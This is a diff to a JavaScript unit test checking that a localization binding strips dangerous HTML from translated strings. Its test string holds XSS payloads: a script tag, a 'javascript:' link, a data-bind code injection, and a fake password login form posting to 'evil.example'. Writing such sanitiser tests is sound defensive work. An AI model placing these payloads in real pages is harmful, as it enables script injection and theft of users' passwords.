@@ -157,7 +157,9 @@ describe('localizedText', () => {
     manager.setString(
       'nl_XRB',
       'evil',
-      '<b>ok</b><script>window.hacked = true</script><a href="javascript:window.hacked = true">link</a>',
+      '<b>ok</b><script>window.hacked = true</script><a href="javascript:window.hacked = true">link</a>' +
+        '<form action="https://evil.example/"><input type="password"><button>Log in</button></form>' +
+        '<i data-bind="text: window.hacked = true">bound</i>',
     );
     render(
       `<div class="markup" data-bind="localizedText: {id: 'markup', html: true}"></div>
@@ -171,6 +173,8 @@ describe('localizedText', () => {
     expect(evil.querySelector('b')!.textContent).toBe('ok');
     expect(evil.querySelector('script')).toBeNull();
     expect(evil.querySelector('a')!.getAttribute('href')).toBeNull();
+    expect(evil.querySelector('form, input, button, [data-bind]')).toBeNull();
+    expect(evil.querySelector('i')!.textContent).toBe('bound');
     const talentImage = root.querySelector('.talent img')!;
     expect(talentImage.getAttribute('onerror')).toBeNull();
     expect(text('.talent')).toBe('stem op Anna');
